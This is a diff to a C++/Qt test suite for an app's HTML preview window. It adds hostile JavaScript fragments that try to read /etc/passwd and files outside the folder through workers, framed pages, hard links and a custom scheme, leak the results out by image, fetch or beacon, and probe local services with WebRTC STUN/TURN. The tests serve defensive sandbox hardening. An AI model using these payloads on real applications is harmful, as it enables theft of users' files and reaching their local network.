@@ -28,10 +28,12 @@
 #include <QDir>
 #include <QFile>
 #include <QFileInfo>
+#include <QHash>
 #include <QImage>
 #include <QLabel>
 #include <QLineEdit>
 #include <QMenu>
+#include <QNetworkDatagram>
 #include <QRegularExpression>
 #include <QScreen>
 #include <QTcpServer>
@@ -39,6 +41,7 @@
 #include <QTemporaryDir>
 #include <QTest>
 #include <QTimer>
+#include <QUdpSocket>
 
 #include <algorithm>
 #include <functional>
@@ -76,6 +79,33 @@ public:
                 serve(socket);
         });
         m_server.listen(QHostAddress::LocalHost, kind == Web ? StandInWeb::port() : 0);
+        // A web page that a post frames, which does whatever it can with what it is told in
+        // its address's fragment: "shared|URL" or "dedicated|URL" reads URL with a synchronous
+        // XHR in a worker of that kind, "socket|URL" opens a WebSocket from a shared worker.
+        // It tells the post what came of it.
+        pages.insert("/attack.html", R"(<html><body><script>
+var ask = decodeURIComponent(location.hash.slice(1)), bar = ask.indexOf('|');
+var kind = ask.slice(0, bar), url = ask.slice(bar + 1);
+function tell(v) { parent.postMessage(String(v), '*'); }
+try {
+  var code = kind == 'socket'
+    ? 'onconnect = function (e) { try { new WebSocket("' + url + '"); e.ports[0].postMessage("opened"); } catch (x) { e.ports[0].postMessage("error " + x); } };'
+    : 'function get() { var x = new XMLHttpRequest(); x.open("GET", "' + url + '", false); x.send(); return x.responseText; }' +
+      (kind == 'shared' ? 'onconnect = function (e) { var p = e.ports[0]; try { p.postMessage(get()); } catch (x) { p.postMessage("error " + x); } };'
+                        : 'try { postMessage(get()); } catch (x) { postMessage("error " + x); }');
+  var address = URL.createObjectURL(new Blob([code]));
+  if (kind == 'dedicated') {
+    var d = new Worker(address);
+    d.onmessage = function (e) { tell(e.data); };
+    d.onerror = function (e) { tell('error ' + e.message); };
+  } else {
+    var w = new SharedWorker(address);
+    w.port.onmessage = function (e) { tell(e.data); };
+    w.onerror = function (e) { tell('error ' + e.message); };
+    w.port.start();
+  }
+} catch (e) { tell('error ' + e); }
+</script></body></html>)");
     }
     // The server by a web name: the preview refuses addresses of this machine.
     QString base() const { return QStringLiteral("http://web.test:%1").arg(m_server.serverPort()); }
@@ -85,8 +115,9 @@ public:
         return std::any_of(requests.begin(), requests.end(),
                            [&](const QString &r) { return r.startsWith(pathStart); });
     }
-    QStringList requests;  // the path of each request
-    QByteArray everything; // every byte received, percent-decoded
+    QStringList requests;                // the path of each request
+    QByteArray everything;               // every byte received, percent-decoded
+    QHash<QByteArray, QByteArray> pages; // served as HTML by path
 
 private:
     void serve(QTcpSocket *socket)
@@ -116,6 +147,9 @@ private:
                 // A framed player's page, whose own script must run.
                 body = "<html><body>framed<script>parent.postMessage('framed script ran', '*');"
                        "</script></body></html>";
+                type = "text/html";
+            } else if (pages.contains(path)) {
+                body = pages.value(path);
                 type = "text/html";
             } else if (path == "/page2.html") {
                 body = "<html><head><title>page2</title></head><body>second page</body></html>";
@@ -992,7 +1026,8 @@ namespace {
 QString hostileFragment(const QString &code, const QString &row, const QString &channel,
                         const QString &base, const QString &outside)
 {
-    QString page = QStringLiteral(R"(<div id="spot"></div><script>
+    QString page =
+        QStringLiteral(R"(<div id="spot"></div><iframe id="empty" hidden></iframe><script>
 var BASE = '@BASE@', OUT = '@OUT@', ROW = '@ROW@', CHANNEL = '@CHANNEL@';
 var sent = false;
 function leak(v) {
@@ -1001,7 +1036,7 @@ function leak(v) {
   var url = BASE + '/leak/' + ROW + '?' + encodeURIComponent(String(v));
   if (CHANNEL == 'image') new Image().src = url;
   else if (CHANNEL == 'fetch') fetch(url, {mode: 'no-cors'});
-  else new WebSocket(url.replace('http:', 'ws:'));
+  else navigator.sendBeacon(url, 'x');
 }
 function pixel(img) {
   var c = document.createElement('canvas');
@@ -1025,6 +1060,24 @@ function workerReads(kind, url) {
   w.onerror = function (e) { leak('error ' + e.message); };
   w.port.start();
 }
+function framed(kind, url) {
+  window.addEventListener('message', function (e) { leak(e.data); });
+  var f = document.createElement('iframe');
+  f.src = BASE + '/attack.html#' + encodeURIComponent(kind + '|' + url);
+  document.body.appendChild(f);
+}
+function beside(name) { return location.href.replace(/[^\/]*$/, name); }
+function serverFile(name, then) {
+  var l = document.createElement('link');
+  l.rel = 'stylesheet';
+  l.onload = function () {
+    var u = getComputedStyle(document.getElementById('spot')).backgroundImage.slice(5, -2);
+    then(u.replace('//127.0.0.1:', '//local.test:').replace(/[^\/]*$/, name));
+  };
+  l.onerror = function () { leak('error: no style sheet'); };
+  l.href = 'leaky.css';
+  document.head.appendChild(l);
+}
 function syncGet(url) { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); return x.responseText; }
 setTimeout(function () { leak('gave up'); }, 4000);
 try { @CODE@ } catch (e) { leak('error ' + e); }
@@ -1042,7 +1095,7 @@ try { @CODE@ } catch (e) { leak('error ' + e); }
 void TestPreview::hostileFragmentReadsNothing_data()
 {
     QTest::addColumn<QString>("code");
-    QTest::addColumn<QString>("channel"); // image, fetch or websocket
+    QTest::addColumn<QString>("channel"); // image, fetch or beacon
     QTest::addColumn<QByteArray>("secret");
 
     const QByteArray outside = "OstrelSecretOutside";
@@ -1056,7 +1109,7 @@ void TestPreview::hostileFragmentReadsNothing_data()
         << "fetch" << outside;
     QTest::newRow("iframe outside") << "var f = document.createElement('iframe'); readFrame(f);"
                                        "f.src = OUT + '/secret.txt'; document.body.appendChild(f);"
-                                    << "websocket" << outside;
+                                    << "beacon" << outside;
     QTest::newRow("object outside")
         << "var o = document.createElement('object'); readFrame(o); o.data = OUT + "
            "'/secret.txt'; document.body.appendChild(o);"
@@ -1074,13 +1127,13 @@ void TestPreview::hostileFragmentReadsNothing_data()
         << "var s = document.createElement('script'); s.onload = s.onerror = function () { "
            "leak(window.ostrelSecret); }; s.src = OUT + '/secret.js'; "
            "document.head.appendChild(s);"
-        << "websocket" << QByteArray("OstrelSecretScript");
+        << "beacon" << QByteArray("OstrelSecretScript");
     QTest::newRow("listing of a folder outside") << "leak(syncGet(OUT + '/'));"
                                                  << "fetch" << QByteArray("OstrelSecretName");
     QTest::newRow("system file") << "leak(syncGet('file:///etc/passwd'));"
                                  << "image" << QByteArray("root:x:0:0");
     QTest::newRow("XHR of a text file beside the page") << "leak(syncGet('inside.txt'));"
-                                                        << "websocket" << inside;
+                                                        << "beacon" << inside;
     QTest::newRow("fetch of a text file beside the page")
         << "fetch('inside.txt').then(function (r) { return r.text(); })"
            ".then(leak, function (e) { leak('error ' + e); });"
@@ -1106,7 +1159,7 @@ void TestPreview::hostileFragmentReadsNothing_data()
         << "image" << QByteArray("root:x:0:0");
     QTest::newRow("dedicated worker reads a system file")
         << "workerReads('dedicated', 'file:///etc/passwd');"
-        << "websocket" << QByteArray("root:x:0:0");
+        << "beacon" << QByteArray("root:x:0:0");
     QTest::newRow("dedicated worker reads a file beside the page")
         << "workerReads('dedicated', new URL('inside.txt', location.href).href);"
         << "image" << inside;
@@ -1126,7 +1179,7 @@ void TestPreview::hostileFragmentReadsNothing_data()
     QTest::newRow("picture beside the page in an object")
         << "var o = document.createElement('object'); readFrame(o); o.data = 'inside.svg'; "
            "document.body.appendChild(o);"
-        << "websocket" << QByteArray("OstrelSecretSvg");
+        << "beacon" << QByteArray("OstrelSecretSvg");
     QTest::newRow("fetch of a picture beside the page")
         << "fetch('inside.svg').then(function (r) { return r.text(); })"
            ".then(leak, function (e) { leak('error ' + e); });"
@@ -1134,7 +1187,35 @@ void TestPreview::hostileFragmentReadsNothing_data()
     QTest::newRow("link beside the page to a picture outside")
         << "var i = new Image(); i.onload = i.onerror = function () { try { leak(pixel(i)); } "
            "catch (e) { leak('error ' + e); } }; i.src = 'link.png';"
-        << "websocket" << pixel;
+        << "beacon" << pixel;
+    // A web page the post frames (a music player's) is a page of the web: none of the user's
+    // files is its business, through whatever it starts.
+    QTest::newRow("framed page's shared worker reads a system file by the preview scheme")
+        << "framed('shared', 'ostrel-preview:/etc/passwd');"
+        << "image" << QByteArray("root:x:0:0");
+    QTest::newRow("framed page's shared worker reads a file outside by the preview scheme")
+        << "framed('shared', OUT.replace('file://', 'ostrel-preview:') + '/secret.txt');"
+        << "fetch" << outside;
+    QTest::newRow("framed page's shared worker reads a picture beside the page")
+        << "framed('shared', beside('inside.svg'));"
+        << "beacon" << QByteArray("OstrelSecretSvg");
+    QTest::newRow("framed page's shared worker reads a system file")
+        << "framed('shared', 'file:///etc/passwd');"
+        << "image" << QByteArray("root:x:0:0");
+    QTest::newRow("framed page's dedicated worker reads a picture beside the page")
+        << "framed('dedicated', beside('inside.svg'));"
+        << "image" << QByteArray("OstrelSecretSvg");
+    // The file server's address leaks through a style sheet of the folder; by a name that
+    // leads to this machine, Chromium's address checks count it as the public web.
+    QTest::newRow("file server's SVG in a frame by a name of this machine")
+        << "serverFile('attack.svg', function (u) { var f = document.createElement('iframe'); "
+           "window.addEventListener('message', function (e) { leak(e.data); }); f.src = u; "
+           "document.body.appendChild(f); });"
+        << "image" << QByteArray("OstrelSecretInsideRule");
+    QTest::newRow("file server's font read by a name of this machine")
+        << "serverFile('hard.woff', function (u) { fetch(u).then(function (r) { return r.text(); "
+           "}).then(leak, function (e) { leak('error ' + e); }); });"
+        << "fetch" << QByteArray("OstrelSecretHardLink");
 }
 
 void TestPreview::hostileFragmentReadsNothing()
@@ -1165,6 +1246,17 @@ void TestPreview::hostileFragmentReadsNothing()
                       "<text y=\"15\">OstrelSecretSvg</text></svg>"));
     QVERIFY(QFile::link(outside.filePath(QStringLiteral("secret.png")),
                         inFolder(QStringLiteral("link.png"))));
+    QVERIFY(writeFile(inFolder(QStringLiteral("leaky.css")),
+                      "#spot { background-image: url(inside.png) }"));
+    QVERIFY(writeFile(inFolder(QStringLiteral("attack.svg")),
+                      "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>var x = new "
+                      "XMLHttpRequest(); x.open('GET', location.href.replace(/[^\\/]*$/, "
+                      "'inside.css'), false); x.send(); parent.postMessage(x.responseText, '*');"
+                      "</script></svg>"));
+    QVERIFY(writeFile(outside.filePath(QStringLiteral("hard.txt")), "OstrelSecretHardLink"));
+    QCOMPARE(::link(QFile::encodeName(outside.filePath(QStringLiteral("hard.txt"))).constData(),
+                    QFile::encodeName(inFolder(QStringLiteral("hard.woff"))).constData()),
+             0);
 
     TinyHttpServer server;
     // The row's name, as a JavaScript string and a path can hold it.
@@ -1207,16 +1299,58 @@ void TestPreview::localServicesAreOutOfReach_data()
     QTest::newRow("style sheet from 127.1 in short form")
         << "var l = document.createElement('link'); l.rel = 'stylesheet'; "
            "l.href = 'http://127.1:@PORT@/probe'; document.head.appendChild(l);";
+    // WebRTC reaches any address and port, by address or by name, past every request check;
+    // @UDP@ is a UDP service's port.
+    QTest::newRow("WebRTC STUN to 127.0.0.1") << "rtc({urls: 'stun:127.0.0.1:@UDP@'});";
+    QTest::newRow("WebRTC TURN over TCP to 127.0.0.1")
+        << "rtc({urls: 'turn:127.0.0.1:@PORT@?transport=tcp', username: 'u', credential: 'p'});";
+    QTest::newRow("WebRTC TURN over TCP to a name of this machine")
+        << "rtc({urls: 'turn:local.test:@PORT@?transport=tcp', username: 'u', credential: 'p'});";
+    QTest::newRow("WebRTC from a frame made this moment")
+        << "var f = document.createElement('iframe'); document.body.appendChild(f); "
+           "rtc({urls: 'turn:127.0.0.1:@PORT@?transport=tcp', username: 'u', credential: 'p'}, "
+           "f.contentWindow);";
+    QTest::newRow("WebRTC from a frame of the post")
+        << "rtc({urls: 'turn:127.0.0.1:@PORT@?transport=tcp', username: 'u', credential: 'p'}, "
+           "frames[0]);";
+    QTest::newRow("WebRTC from a frame made this moment, by its number")
+        << "document.body.appendChild(document.createElement('iframe')); "
+           "rtc({urls: 'turn:127.0.0.1:@PORT@?transport=tcp', username: 'u', credential: 'p'}, "
+           "frames[1]);";
+    QTest::newRow("WebSocket from a worker to a name of this machine")
+        << "new Worker(URL.createObjectURL(new Blob(['new WebSocket(\\'ws://local.test:@PORT@/"
+           "probe\\')'])));";
+    QTest::newRow("WebSocket from a framed page's shared worker to a name of this machine")
+        << "var tell = leak; leak = function () {}; window.addEventListener('message', "
+           "function (e) { setTimeout(function () { tell('told ' + e.data); }, 500); }); "
+           "var f = document.createElement('iframe'); f.src = BASE + '/attack.html#' + "
+           "encodeURIComponent('socket|ws://local.test:@PORT@/probe'); "
+           "document.body.appendChild(f);";
 }
 
 void TestPreview::localServicesAreOutOfReach()
 {
     QFETCH(QString, code);
     TinyHttpServer web, local(TinyHttpServer::LocalService);
+    QUdpSocket udp;
+    QVERIFY(udp.bind(QHostAddress::LocalHost, 0));
+    int datagrams = 0;
+    connect(&udp, &QUdpSocket::readyRead, &udp, [&] {
+        while (udp.hasPendingDatagrams()) {
+            udp.receiveDatagram();
+            ++datagrams;
+        }
+    });
     const QString row =
         QString::fromLatin1(QTest::currentDataTag())
             .replace(QRegularExpression(QStringLiteral("[^A-Za-z0-9]")), QStringLiteral("-"));
+    // A peer connection of the page (or of `inside`) that gathers its candidates from `server`.
+    code.prepend(QStringLiteral(
+        "function rtc(server, inside) { var P = (inside || window).RTCPeerConnection; "
+        "var pc = new P({iceServers: [server]}); pc.createDataChannel('d'); "
+        "pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); } "));
     code.replace(QStringLiteral("@PORT@"), QString::number(local.port()));
+    code.replace(QStringLiteral("@UDP@"), QString::number(udp.localPort()));
     // The page reports after its requests have had time to go out.
     setCode(
         hostileFragment(code + QStringLiteral(" setTimeout(function () { leak('sent'); }, 1500);"),
@@ -1224,12 +1358,9 @@ void TestPreview::localServicesAreOutOfReach()
     QVERIFY(preview([&](PreviewWindow &) {
         QTRY_VERIFY_WITH_TIMEOUT(web.wasAskedFor(QStringLiteral("/leak/") + row), WebTimeout);
     }));
-    // Still open: Chromium 102 checks the address it connected to for every request but a
-    // WebSocket's, and the filter sees only the name. The handshake arrives; a service that
-    // speaks WebSocket could answer the page.
-    QEXPECT_FAIL("WebSocket to a name of this machine", "no address check for WebSockets",
-                 Continue);
-    QVERIFY2(local.requests.isEmpty(), qPrintable(local.requests.join(QLatin1Char(' '))));
+    // Not a byte arrives: no request, no WebSocket handshake, no TURN allocation, no STUN.
+    QVERIFY2(local.everything.isEmpty(), local.everything.constData());
+    QCOMPARE(datagrams, 0);
 }
 
 void TestPreview::pageStillShows_data()
@@ -1304,12 +1435,14 @@ void TestPreview::newWindowLinksOpenInTheUsersBrowser()
     setCode(QStringLiteral(
                 "<a id=\"blank\" href=\"%1/page2.html\"  target=\"_blank\">新窗口</a><br>"
                 "<a id=\"local\" href=\"file:///etc/passwd\" target=\"_blank\">本地文件</a><br>"
+                "<a id=\"loopback\" href=\"http://127.0.0.1:631/\" target=\"_blank\">本机</a><br>"
+                "<a id=\"private\" href=\"http://192.168.1.1/\" target=\"_blank\">路由器</a><br>"
                 "<a id=\"plain\" href=\"%1/page2.html\">本窗口</a>"
                 "<script>window.open('%1/popup.html');</script>")
                 .arg(server.base()));
     QVERIFY(preview([&](PreviewWindow &window) {
-        QCOMPARE(readBrowserText(window.browser(), QStringLiteral("新窗口\n本地文件\n本窗口")),
-                 QStringLiteral("新窗口\n本地文件\n本窗口"));
+        const QString shown = QStringLiteral("新窗口\n本地文件\n本机\n路由器\n本窗口");
+        QCOMPARE(readBrowserText(window.browser(), shown), shown);
         const QUrl page = window.browser().url();
 
         // The page's own window.open, without a click, goes nowhere.
@@ -1318,10 +1451,13 @@ void TestPreview::newWindowLinksOpenInTheUsersBrowser()
         QCOMPARE(m_opener.opened.first(), QUrl(server.base() + QStringLiteral("/page2.html")));
         QCOMPARE(window.browser().url(), page);
 
-        // Only web addresses leave for the desktop.
-        QVERIFY(clickElement(window, QStringLiteral("local")));
-        QTest::qWait(500);
-        QCOMPARE(m_opener.opened.size(), 1);
+        // Only web addresses leave for the desktop, not this machine's nor the private
+        // network's, which the desktop's browser would reach for the page.
+        for (const char *id : {"local", "loopback", "private"}) {
+            QVERIFY(clickElement(window, QString::fromLatin1(id)));
+            QTest::qWait(500);
+            QVERIFY2(m_opener.opened.size() == 1, id);
+        }
 
         // A plain link navigates inside the preview, as before.
         QVERIFY(clickElement(window, QStringLiteral("plain")));
